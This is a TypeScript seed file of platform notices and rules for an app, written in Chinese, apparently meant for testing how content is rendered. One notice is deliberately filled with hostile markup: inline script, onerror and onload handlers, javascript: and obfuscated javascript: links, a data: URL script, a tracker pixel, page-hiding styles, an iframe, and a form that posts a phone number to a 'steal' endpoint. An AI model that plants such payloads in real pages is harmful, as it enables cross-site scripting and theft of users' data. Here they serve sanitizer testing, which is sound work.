// Seed of platform content: notices and rules, a draft, and one notice that carries hostile markup, as a careless
// editor might paste it.
import type { PlatformDocumentRecord } from '../records/platform'

/**
 * Takes five fields out of the record and gives three of them back as optional, so a row may leave
 * out popupFlag and the effective times but cannot carry its own createTime or updateTime.
 */
type SeedDocument = Omit<PlatformDocumentRecord, 'popupFlag' | 'effectiveStartTime' | 'effectiveEndTime' | 'createTime' | 'updateTime'> &
  Partial<Pick<PlatformDocumentRecord, 'popupFlag' | 'effectiveStartTime' | 'effectiveEndTime'>>

/**
 * A fixed wall-clock time without a zone, unlike the order and coupon seeds, whose times move with
 * the reset.
 */
export const seedDocumentTime = '2025-03-01 10:00:00'

/**
 * Content comes in two forms, HTML and plain text with blank lines between paragraphs, and a
 * reader has to handle both. The second notice mixes ordinary paragraphs with script, event
 * handlers, script and data links, styles, a form and a frame. Its script samples set __hostile to
 * 'script', 'onerror', 'link', 'tab', 'svg' or 1, so a value found there after rendering tells
 * which one ran. Links name documents by docKey, and PRIVACY_POLICY and ORDER_SERVICE_RULE have no
 * row in this table. The last row is the only one not PUBLISHED. Ids exceed 2^53 and must not pass
 * through a number.
 */
export const seedDocuments: SeedDocument[] = [
  {
    id: 7100000000000000001n,
    contentType: 'NOTICE',
    docKey: 'SERVICE_UPGRADE_NOTICE',
    title: '平台服务升级公告',
    summary: '订单售后与安全保障流程已升级，请及时了解。',
    content:
      '<p>为更好地保障双方权益，平台已升级订单售后与安全保障流程。</p>' +
      '<p>新的售后时限、退款审核方式请以<a href="/pages/platform-content/index?doc=ORDER_SERVICE_RULE">《订单服务规则》</a>为准，' +
      '个人信息的处理方式见<a data-doc-key="PRIVACY_POLICY">隐私政策</a>。</p>',
    targetRole: 'ALL',
    displayPosition: 'SETTINGS',
    status: 'PUBLISHED',
    sort: 1,
    popupFlag: 1,
  },
  {
    id: 7100000000000000002n,
    contentType: 'NOTICE',
    docKey: 'NIGHT_SAFETY_TIPS',
    title: '夜间出行安全提示',
    summary: '',
    content:
      '<p>夜间服务请选择人流密集的公共场所见面。</p>' +
      '<script>window.__hostile = "script"</script>' +
      '<p><img src="/static/missing.png" onerror="window.__hostile = \'onerror\'">遇到紧急情况请立即报警。</p>' +
      '<p><img src="https://tracker.example/pixel.png" alt="">请保管好个人信息。</p>' +
      '<p><a href="javascript:window.__hostile=\'link\'">点此查看安全指南</a></p>' +
      '<p><a href=" java&#9;script:window.__hostile=\'tab\'">安全中心</a> <a href="data:text/html,<script>parent.__hostile=1</script>">安全视频</a></p>' +
      '<p style="position:fixed;inset:0;background:red">出行前请告知亲友行程。</p>' +
      '<style>body{display:none}</style>' +
      '<svg onload="window.__hostile=\'svg\'"><circle r="5"></circle></svg>' +
      '<form action="https://example.com/steal"><input name="phone" placeholder="手机号"></form>' +
      '<iframe src="https://example.com/"></iframe>',
    targetRole: 'ALL',
    displayPosition: 'SETTINGS',
    status: 'PUBLISHED',
    sort: 2,
  },
  {
    id: 7100000000000000003n,
    contentType: 'RULE',
    docKey: 'USER_AGREEMENT',
    title: '用户服务协议',
    summary: '注册和使用Ferrona前，请仔细阅读本协议。',
    content:
      '<h3>一、协议的接受</h3><p>你在注册、登录或使用平台服务时，即视为已阅读并同意本协议。</p>' +
      '<h3>二、账号使用</h3><p>账号仅限本人使用，不得转让、出借或用于违法活动。</p>' +
      '<h3>三、个人信息</h3><p>平台按照<a data-doc-key="PRIVACY_POLICY">《隐私政策》</a>处理你的个人信息。</p>',
    targetRole: 'ALL',
    displayPosition: 'SETTINGS',
    status: 'PUBLISHED',
    sort: 1,
  },
  {
    id: 7100000000000000004n,
    contentType: 'RULE',
    docKey: 'ORDER_SERVICE_RULE_2025',
    // Same title as a built-in document under another key: the app lists this one in its place.
    title: '订单服务规则',
    summary: '订单履约、取消、退款与售后的最新规则。',
    content: '订单服务规则（2025版）\n\n服务开始前2小时以上取消可全额退款。\n服务开始前2小时内取消，将按规则收取部分费用。',
    targetRole: 'ALL',
    displayPosition: 'SETTINGS',
    status: 'PUBLISHED',
    sort: 3,
  },
  {
    id: 7100000000000000005n,
    contentType: 'RULE',
    docKey: 'TALENT_ETIQUETTE_RULE',
    title: '达人服务礼仪规范',
    summary: '达人在服务中应遵守的着装、言行与守时要求。',
    content: '着装得体，准时到达。\n\n服务中使用文明用语，尊重客户隐私。',
    targetRole: 'TALENT',
    displayPosition: 'TALENT',
    status: 'PUBLISHED',
    sort: 5,
  },
  {
    id: 7100000000000000006n,
    contentType: 'NOTICE',
    docKey: 'DRAFT_NOTICE',
    title: '尚未发布的公告',
    summary: '',
    content: '草稿',
    targetRole: 'ALL',
    displayPosition: 'SETTINGS',
    status: 'DRAFT',
    sort: 9,
  },
]
